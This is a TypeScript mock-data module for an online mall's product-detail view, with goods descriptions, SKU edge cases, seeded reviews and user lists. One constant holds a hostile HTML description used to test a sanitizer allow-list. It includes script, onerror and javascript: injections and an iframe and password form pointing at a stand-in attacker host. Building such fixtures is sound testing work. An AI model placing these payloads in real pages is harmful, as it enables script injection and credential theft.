// What only the product detail shows of a goods, keyed by goods id: description, parameters,
// service periods, reviews, and the edge cases of the SKU selector; plus, per identity, favourites,
// followed stores, browsing history and share codes. `detailSlice` also adjusts a few SKUs of the
// catalog so that the cart sees the same stock and minimums as the detail.
import { displayTime } from '../lib/times.js'
import { OFF_SALE_BULK } from './bulkLines.js'
import type { Goods, GoodsSku } from './goods.js'
import { seededFavourites, seededFollows, seededHistory } from './ownLists.js'
import type { SupplierStore } from './stores.js'

export interface GoodsParameter {
  specName: string
  specType: number
  specValueList: { valueName: string }[]
}

export interface DetailExtra {
  saleStatus?: number
  goodsStatus?: string
  videoUrl?: string
  giftOffline?: boolean
  isJingDongGoods?: boolean
  goodsCode?: string
  isBulkSteelCommodityMapping?: number
  afterSaleDesc?: string
  goodsDesc?: string
  descImages?: { url: string }[]
  specList?: GoodsParameter[]
  fullAddress?: string
  refundReturnTime?: number
  exchangeTime?: number
  exchangeUnit?: string
  protocolType?: string
  /** Minimum order quantity of goods without specs. */
  moq?: number
  /** SKU changes: stock and minimum by `protocolGoodsId`; `drop` takes SKUs off the purchasable list. */
  skus?: Record<string, Partial<Pick<GoodsSku, 'stockValue' | 'moq'>>>
  drop?: string[]
}

export interface ReviewRecord {
  id: string
  goodsId: string
  username: string
  avatarPath: string
  score: number
  /** Minutes before the reset. */
  minutesAgo: number
  productName: string
  content: string
  files: { fileUrl: string }[]
  reply?: string
}

const parameters = (...pairs: [string, string, number?][]): GoodsParameter[] =>
  pairs.map(([specName, valueName, specType = 1]) => ({ specName, specType, specValueList: [{ valueName }] }))

/** The hostile description: every kind of content the allow-list must take out. */
export const HOSTILE_DESC = [
  '<p style="color:#333;position:fixed;z-index:9999;top:0;left:0">防水卷材 施工说明</p>',
  '<script>window.__hostileRan = true</script>',
  '<img src="x" onerror="window.__hostileRan = true">',
  '<a href="javascript:window.__hostileRan=true">查看证书</a>',
  '<iframe src="https://evil.example/steal"></iframe>',
  '<form action="https://evil.example/"><input name="pwd"></form>',
  '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">',
  '<div onclick="window.__hostileRan = true" style="width:2000px">耐高温、抗老化，适用于屋面与地下室。</div>',
].join('')

/** The goods off the shelf (`goodsStatus` "unsale") that the buyer's own lists hold. */
const OFF_SHELF = 'G10014'

export const details: Record<string, DetailExtra> = {
  // No specs, a minimum of 5: the cart journey's goods.
  G10009: {
    moq: 5,
    fullAddress: '黑龙江省五常市',
    goodsDesc: '<h3>产品介绍</h3><p>五常稻花香，<strong>当季新米</strong>，粒粒饱满。</p><ul><li>净含量：10kg</li><li>保质期：12个月</li></ul>',
    descImages: [{ url: '/files/goods/G10009-2.svg' }],
    specList: parameters(['产地', '黑龙江五常'], ['净含量', '10kg'], ['包装', '编织袋'], ['等级', '一级', 3]),
  },
  // A colour no SKU has, a SKU short of its minimum, one sold out and one above the stock cap.
  G10004: {
    drop: ['P1000403', 'P1000406', 'P1000409'],
    skus: { P1000401: { stockValue: 3, moq: 5 }, P1000402: { stockValue: 0 }, P1000404: { stockValue: 150000 } },
  },
  G10008: { videoUrl: '/H5/video/goods.webm' },
  G10010: { giftOffline: true },
  G10007: { isJingDongGoods: true, goodsCode: 'JD100023' },
  G10013: { saleStatus: 0 },
  G10014: { goodsStatus: 'unsale' },
  G10042: { isBulkSteelCommodityMapping: 1, afterSaleDesc: '大宗钢材按合同约定办理售后，质量异议请于到货后3日内提出' },
  G10015: { specList: parameters(['颜色', '白色', 3], ['管径', '20mm', 3]) },
  G10017: { goodsDesc: HOSTILE_DESC },
  G10036: { exchangeTime: 3, exchangeUnit: 'month' },
}

// Reviewers keep the app's default avatar: the mall's own picture of a buyer without one.
const AVATAR = '/static/images/avatar.png'

export const reviews: ReviewRecord[] = [
  { id: 'RV1', goodsId: 'G10009', username: '项目部小周', avatarPath: AVATAR, score: 5, minutesAgo: 60, productName: '五常稻花香大米 10kg', content: '米很香，食堂师傅都说好。', files: [] },
  { id: 'RV2', goodsId: 'G10009', username: '采购员老陈', avatarPath: AVATAR, score: 4, minutesAgo: 600, productName: '五常稻花香大米 10kg', content: '包装完好，送货及时。', files: [], reply: '感谢您的支持，欢迎再次选购！' },
  // A review of photos alone.
  { id: 'RV3', goodsId: 'G10009', username: '王工', avatarPath: AVATAR, score: 5, minutesAgo: 2000, productName: '五常稻花香大米 10kg', content: '', files: [{ fileUrl: '/files/goods/G10009.svg' }, { fileUrl: '/files/goods/G10009-2.svg' }] },
  {
    id: 'RV4',
    goodsId: 'G10009',
    username: '后勤李姐',
    avatarPath: AVATAR,
    score: 3,
    minutesAgo: 5000,
    productName: '五常稻花香大米 10kg',
    content: '味道一般，价格偏高。',
    files: [],
    reply: '您好，感谢反馈。\n本批次为当季新米，口感偏软，建议减少加水量。\n如有任何问题请联系店铺客服，我们将为您处理。',
  },
]

/** Reviews of a goods with more than 10000 of them, generated when the slice is made. */
export const MANY_REVIEWS = { goodsId: 'G10016', count: 10001 }

function manyReviews(): ReviewRecord[] {
  return Array.from({ length: MANY_REVIEWS.count }, (_, n) => ({
    id: `RM${n + 1}`,
    goodsId: MANY_REVIEWS.goodsId,
    username: `买家${n + 1}`,
    avatarPath: AVATAR,
    score: n % 10 === 0 ? 2 : 5,
    minutesAgo: n,
    productName: '聚氨酯防水涂料 20kg',
    content: '质量不错。',
    files: [],
  }))
}

export interface ShareCode {
  url: string
  img: { url: string }
  title: string
  type?: string
}

function adjustCatalog(goods: Goods[]) {
  for (const item of goods) {
    const extra = details[item.goodsId]
    if (!extra) continue
    if (extra.moq) item.moq = extra.moq
    if (extra.drop) item.effective = item.effective.filter((sku) => !extra.drop?.includes(sku.protocolGoodsId))
    for (const sku of item.effective) Object.assign(sku, extra.skus?.[sku.protocolGoodsId])
  }
}

/** The detail side of the state. `catalogGoods` is the catalog slice's goods list, adjusted in place. */
/** The bulk-commodity list's goods that is off sale, wherever its row landed in the catalog. */
const offSaleBulk = (catalogGoods: Goods[]): Record<string, DetailExtra> =>
  Object.fromEntries(catalogGoods.filter((g) => g.goodsName === OFF_SALE_BULK).map((g) => [g.goodsId, { saleStatus: 0 }]))

export function detailSlice(catalogGoods: Goods[], catalogStores: SupplierStore[]) {
  adjustCatalog(catalogGoods)
  return {
    details: { ...structuredClone(details), ...offSaleBulk(catalogGoods) },
    // Review times count back from the reset.
    reviews: [...structuredClone(reviews), ...manyReviews()].map((review) => ({
      ...review,
      createTimeStr: displayTime(new Date(Date.now() - review.minutesAgo * 60_000)),
    })),
    /** Per user id, newest first: favourite goods, followed stores and viewed goods, each with its time. */
    favourites: seededFavourites(catalogGoods, OFF_SHELF),
    follows: seededFollows(catalogStores),
    history: seededHistory(catalogGoods, OFF_SHELF),
    shareCodes: new Map<string, ShareCode>(),
    /** The buy-now pre-order per user id, which checkout reads. */
    buyNow: {} as Record<string, { goodsId: string; originGoodsId?: string; num: number; areaId?: string }>,
  }
}

export type DetailSlice = ReturnType<typeof detailSlice>
